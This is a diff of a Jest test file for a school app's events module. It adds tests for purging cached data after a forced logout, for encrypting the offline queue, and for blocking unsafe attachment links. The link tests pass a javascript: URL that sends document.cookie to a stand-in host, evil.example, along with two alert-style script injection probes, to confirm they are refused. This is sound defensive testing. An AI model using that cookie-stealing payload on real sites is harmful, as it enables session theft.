@@ -1,13 +1,18 @@
 /** @jest-environment node */
 import AsyncStorage from '@react-native-async-storage/async-storage';
 import { getPendingConfirmations, offLineModeHelpers, requestStackPromises } from '@/modules/offLineMode/state';
+import { requestForcedLogout } from '@/modules/auth/state/actions';
 import { requestPendenciesCount } from '@/modules/pendencies/state';
 import { settle, waitFor } from '@/modules/session/state/testing';
 import { apiCatalogue } from '@/services/api/catalogue';
+import { linkPlatform } from '@/services/linking/platform';
+import { secureValues } from '@/services/storage';
 import type { AppStore, RootState } from '@/store';
 import { backend } from '@/testing/backend';
 import { signedInStoresPerTest } from '@/testing/signedInStores';
-import { confirmEvent, EventsTypes, requestEvents, requestSearchEvents, updateActiveMonth } from './index';
+import { confirmEvent, EventsTypes, requestDownloadFile, requestEvent, requestEvents, requestSearchEvents, updateActiveMonth } from './index';
+
+jest.mock('@/services/linking/platform', () => ({ linkPlatform: { open: jest.fn(async () => undefined) } }));
 
 const USER = '100';
 const STUDENT = '10';
@@ -77,6 +82,29 @@ describe('month list', () => {
   });
 });
 
+describe('offline copies and the end of a session', () => {
+  test('a details answer that lands after the session was refused is not kept on the device', async () => {
+    const real = apiCatalogue.getEvent;
+    let release: () => void = () => undefined;
+    const held = new Promise<void>((resolve) => (release = resolve));
+    jest.spyOn(apiCatalogue, 'getEvent').mockImplementationOnce(async (...args: Parameters<typeof real>) => {
+      const answer = await real(...args);
+      await held;
+      return answer;
+    });
+    const store = signedInStore();
+    store.dispatch(requestEvent({ eventId: '204' }));
+    await settle(200);
+
+    store.dispatch(requestForcedLogout());
+    release();
+    await waitFor(store, notLoading);
+    await settle(200);
+
+    expect((await AsyncStorage.getAllKeys()).filter((key) => key.startsWith(`${USER}_`))).toEqual([]);
+  });
+});
+
 describe('confirmation', () => {
   test('offline, an attendance answer is queued instead of sent, the list shows it at once and the queue shows it pending', async () => {
     const online = signedInStore();
@@ -97,7 +125,7 @@ describe('confirmation', () => {
     ]);
     expect(offLineModeHelpers.isConfirmationPending(getPendingConfirmations(state), 'confirmEvent', USER, STUDENT, '212')).toBe(true);
     expect(await eventRequests('POST')).toEqual([]);
-    expect(JSON.parse((await AsyncStorage.getItem(QUEUE_KEY)) ?? '[]')).toHaveLength(1);
+    expect(JSON.parse(await secureValues.open((await AsyncStorage.getItem(QUEUE_KEY)) ?? '[]'))).toHaveLength(1);
   });
 
   test('a confirmation the backend refuses is taken back in the list and tells the family', async () => {
@@ -196,4 +224,27 @@ test('the month change empties the list only for another month', () => {
   expect(ids(store.getState())).toEqual(['1']);
   store.dispatch(updateActiveMonth({ activeMonth: (store.getState().events.activeMonth + 1) % 12 }));
   expect(ids(store.getState())).toEqual([]);
+});
+
+describe('attachments', () => {
+  beforeEach(() => (linkPlatform.open as jest.Mock).mockClear());
+
+  test.each(['javascript:fetch("//evil.example/"+document.cookie)', 'javascript%3Aalert(1)', 'data:text/html,<script>alert(1)</script>'])(
+    'a download of %s that fails never falls back to opening it, and the family is told the link is unsafe',
+    async (url) => {
+      const store = signedInStore();
+      store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
+      const state = await waitFor(store, (current) => current.toast.isVisible && current.events.downloadingList.length === 0);
+      expect(state.toast).toMatchObject({ value: 'common:link_unsafe', variant: 'error' });
+      expect(linkPlatform.open).not.toHaveBeenCalled();
+    },
+  );
+
+  test('a web file that cannot be saved here opens outside the app instead', async () => {
+    const store = signedInStore();
+    const url = 'https://files.school.example/circular.pdf';
+    store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
+    await waitFor(store, (current) => current.toast.isVisible);
+    expect(linkPlatform.open).toHaveBeenCalledWith(url);
+  });
 });
